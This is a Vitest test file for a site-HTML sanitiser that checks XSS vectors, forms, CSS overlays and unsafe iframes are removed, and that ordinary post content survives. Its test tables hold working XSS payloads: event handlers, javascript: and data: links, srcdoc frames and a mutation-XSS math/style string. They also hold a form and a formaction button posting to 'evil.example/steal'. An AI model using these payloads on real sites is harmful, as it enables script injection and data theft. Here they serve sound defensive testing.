/*
 * Sanitises pieces of site HTML, parses the result again and inspects the elements, so the
 * assertions hold for the tree a browser builds and not for one spelling of the markup. Tables of
 * cases cover what has to disappear: running code, forms, styles that leave the post's box and
 * frames that are not https. The other tests cover what is rewritten (ids, links, sandboxes, text
 * direction) and what an ordinary post has to keep. Every case goes through parse, which starts
 * from a fresh holder, so the order of the tests does not matter.
 */
import { describe, expect, it } from 'vitest';
import { contentIdPrefix, linkAddress, sanitizeHtml } from './sanitizeHtml.ts';

/**
 * The holder stays detached from the document, and queries on it see only the sanitised content.
 * Leaving out appOrigin lets sanitizeHtml fall back to the window's own origin, which matters only
 * to iframes.
 */
function parse(html: string, appOrigin?: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = sanitizeHtml(html, appOrigin);
  return holder;
}

describe('sanitizeHtml', () => {
  it.each([
    ['a script element', '<p>a</p><script>window.hit = 1</script>'],
    ['an image error handler', '<img src="data:," onerror="window.hit = 1">'],
    ['an SVG load handler', '<svg onload="window.hit = 1"><circle r="2"/></svg>'],
    ['a javascript: link', '<a href="javascript:window.hit=1">x</a>'],
    ['a mixed-case, padded javascript: link', '<a href=" JaVaScRiPt:window.hit=1">x</a>'],
    ['a data: link', '<a href="data:text/html,<script>window.hit=1</script>">x</a>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>window.hit=1</script>"></iframe>'],
    ['a javascript: iframe', '<iframe src="javascript:window.hit=1"></iframe>'],
    ['an object', '<object data="https://evil.example/x.swf"></object>'],
    ['an embed', '<embed src="https://evil.example/x.swf">'],
    ['a refresh meta', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['a base element', '<base href="https://evil.example/">'],
    ['a style element', '<style>body { display: none }</style>'],
    [
      'a handler hidden in math markup',
      '<math><mtext><table><mglyph><style><img src=x onerror="window.hit=1">',
    ],
  ])('leaves nothing that can run or restyle the app from %s', (_name, html) => {
    const holder = parse(html);
    // Lower case lets the plain string checks below also catch spellings such as "JaVaScRiPt:".
    const markup = holder.innerHTML.toLowerCase();
    // A plain iframe is an allowed tag, so this names only one that carries its document in
    // srcdoc.
    expect(holder.querySelector('script, object, embed, meta, base, style, iframe[srcdoc]')).toBeNull();
    // Matches a space, "on", a name and "=", as in " onerror=", so one pattern covers every
    // handler name.
    expect(markup).not.toMatch(/\son\w+=/);
    expect(markup).not.toContain('javascript:');
    expect(holder.querySelector('a[href^="data:"]')).toBeNull();
  });

  it.each([
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal" method="post"><input name="q"></form>',
    ],
    ['a lone control sending a form', '<button formaction="https://evil.example/steal">Go</button>'],
    ['controls of every kind', '<select><option>a</option></select><textarea>b</textarea><output>c</output>'],
  ])('leaves no form and no control from %s', (_name, html) => {
    const holder = parse(html);
    expect(holder.querySelector('form, input, button, select, option, textarea, output')).toBeNull();
    // Looked for on any element, since an address to send to must not survive on a tag that is
    // itself kept.
    expect(holder.querySelector('[action], [formaction]')).toBeNull();
  });

  // Each row gives a name, the style going in and the part that has to come out. For
  // 'position:absolute; top:0; left:0; width:100%' only 'width: 100%' passes the list of kept
  // properties. An empty last column asks for nothing to be kept, so the row then rests on the
  // pattern check alone.
  it.each([
    [
      'fixed positioning over the screen',
      'position: fixed; inset: 0; z-index: 9999; color: red',
      'color: red',
    ],
    ['absolute positioning', 'position:absolute; top:0; left:0; width:100%', 'width: 100%'],
    ['a remote background picture', "background: url('https://tracker.example/p.gif')", ''],
    ['a remote picture in a kept property', 'list-style-type: url(https://t.example/a.png)', ''],
    ['a moving transform', 'transform: translateY(-500px); text-align: center', 'text-align: center'],
  ])('keeps no %s in a style attribute', (_name, style, kept) => {
    // confineStyle removes the attribute when no declaration is kept; the empty string stands for
    // that case.
    const left = parse(`<p style="${style}">text</p>`).querySelector('p')?.getAttribute('style') ?? '';
    // The pattern looks at values as well as names, so a new row that keeps 'text-align: left'
    // would fail here although the property is allowed.
    expect(left).not.toMatch(/url\(|position|inset|top|left|z-index|transform/);
    expect(left).toContain(kept);
  });

  // Prefixing an id without its references would break them, so both ends are checked: "notes"
  // becomes "user-content-notes" and "#notes" becomes "#user-content-notes". The markup holds the
  // three kinds of link that linkElements selects: an HTML link, an SVG link that names its
  // address in xlink:href, and an image-map area.
  it('prefixes ids and names, and links and image maps within the page follow the prefix', () => {
    const holder = parse(
      [
        '<a href="#notes">notes</a><img name="cookie" src="https://s.example/a.png"><p id="notes">n</p>',
        '<svg><a xlink:href="#notes"><text>n</text></a></svg>',
        '<img src="https://s.example/m.png" usemap="#places"><map name="places"><area href="#notes"></map>',
      ].join(''),
    );
    expect(holder.querySelector('p')?.id).toBe(`${contentIdPrefix}notes`);
    expect(holder.querySelector('img')?.getAttribute('name')).toBe(`${contentIdPrefix}cookie`);
    const inPage = [...holder.querySelectorAll('a, area')];
    // Comparing with an array of three also fixes the number of links, so one that was dropped
    // fails the test as surely as one with a wrong address.
    expect(inPage.map(linkAddress)).toEqual(Array(3).fill(`#${contentIdPrefix}notes`));
    // A target of "_blank" would open a new context instead of moving to the place within the
    // post.
    expect(inPage.some((link) => link.hasAttribute('target'))).toBe(false);
    expect(holder.querySelector('map')?.getAttribute('name')).toBe(`${contentIdPrefix}places`);
    // The picture finds its map by name, so this has to equal the map's prefixed name after the
    // "#".
    expect(holder.querySelector('[usemap]')?.getAttribute('usemap')).toBe(`#${contentIdPrefix}places`);
  });

  // Three of the rows differ in the target they bring, "_top", "_parent" or "_self", and the SVG
  // row with xlink:href brings none; all have to end up with "_blank".
  it.each([
    ['a plain link', '<a href="https://x.example/" target="_top">x</a>'],
    ['an SVG link by href', '<svg><a href="https://x.example/" target="_parent"><text>x</text></a></svg>'],
    ['an SVG link by xlink:href', '<svg><a xlink:href="https://x.example/"><text>x</text></a></svg>'],
    [
      'an image-map area',
      '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://x.example/" target="_self"></map>',
    ],
  ])("gives %s a browsing context of its own, never the app's", (_kind, html) => {
    const link = parse(html).querySelector('a, area');
    // linkAddress reads href first and xlink:href after it, so one assertion serves both SVG
    // forms. A link that was removed gives null here and fails.
    expect(link && linkAddress(link)).toBe('https://x.example/');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  // confineFrame removes a frame unless its parsed address has the protocol "https:". The last two
  // forms name no protocol of their own and would take the page's, so they go the same way as
  // plain http.
  it.each([
    ['plain http', 'http://player.example/embed/1'],
    ['protocol-relative', '//player.example/embed/1'],
    ['relative', '/embed/1'],
  ])('drops an iframe whose address is %s', (_name, src) => {
    expect(parse(`<p>before</p><iframe src="${src}"></iframe>`).querySelector('iframe')).toBeNull();
  });

  it('keeps an https iframe, sandboxed, with its own origin for a foreign player', () => {
    const frame = parse(
      '<iframe src="https://www.youtube.com/embed/abc" allow="camera" allowfullscreen></iframe>',
    ).querySelector('iframe');
    expect(frame?.getAttribute('src')).toBe('https://www.youtube.com/embed/abc');
    // Compared as separate tokens, so their order and further permissions are left open.
    expect(frame?.getAttribute('sandbox')?.split(' ')).toEqual(
      expect.arrayContaining(['allow-scripts', 'allow-same-origin']),
    );
    // A substring check on the whole attribute also rules out longer tokens that begin this way,
    // such as "allow-top-navigation-by-user-activation".
    expect(frame?.getAttribute('sandbox')).not.toContain('allow-top-navigation');
    // The allow attribute would hand the frame device permissions, here the camera; it is
    // forbidden for all content.
    expect(frame?.hasAttribute('allow')).toBe(false);
  });

  // A frame that shares the app's origin and has both permissions could reach the embedding page
  // and lift its own sandbox. The origin is passed in here so that it matches the frame's address
  // whatever origin the tests run under.
  it('never gives a frame from the app origin both scripts and that origin', () => {
    const frame = parse('<iframe src="https://app.example/x"></iframe>', 'https://app.example').querySelector(
      'iframe',
    );
    expect(frame?.getAttribute('sandbox')).toContain('allow-scripts');
    expect(frame?.getAttribute('sandbox')).not.toContain('allow-same-origin');
  });

  it('lets each text block take its own direction, keeping a direction the site gave', () => {
    const holder = parse('<p>English text.</p><p dir="rtl">نص.</p><ul><li>one</li></ul><h2>عنوان</h2>');
    // The blocks come in document order: two paragraphs, the list item, the heading. Only the
    // second paragraph brought a direction, and "auto" must not overwrite it.
    expect([...holder.querySelectorAll('p, li, h2')].map((block) => block.getAttribute('dir'))).toEqual([
      'auto',
      'rtl',
      'auto',
      'auto',
    ]);
  });

  // The counterpart of the cases above: tightening the sanitiser must not cost a post its
  // emphasis, pictures, lists, audio or links.
  it('keeps what a post body is made of', () => {
    const holder = parse(
      [
        '<p dir="rtl">نص <strong>مهم</strong></p>',
        '<figure class="wp-block-image"><img src="https://site.example/a.jpg" alt="صورة" width="10" height="5"></figure>',
        '<ul><li>one</li></ul><ol><li>two</li></ol>',
        '<figure class="wp-block-audio"><audio controls src="https://site.example/a.mp3"></audio></figure>',
        '<p><a href="https://site.example/b.mp3">تحميل</a></p>',
      ].join(''),
    );
    expect(holder.querySelector('p[dir="rtl"] strong')?.textContent).toBe('مهم');
    expect(holder.querySelector('figure img')?.getAttribute('src')).toBe('https://site.example/a.jpg');
    // One item comes from the bulleted list and one from the numbered list.
    expect(holder.querySelectorAll('li')).toHaveLength(2);
    expect(holder.querySelector('audio')?.getAttribute('src')).toBe('https://site.example/a.mp3');
    const link = holder.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://site.example/b.mp3');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });
});
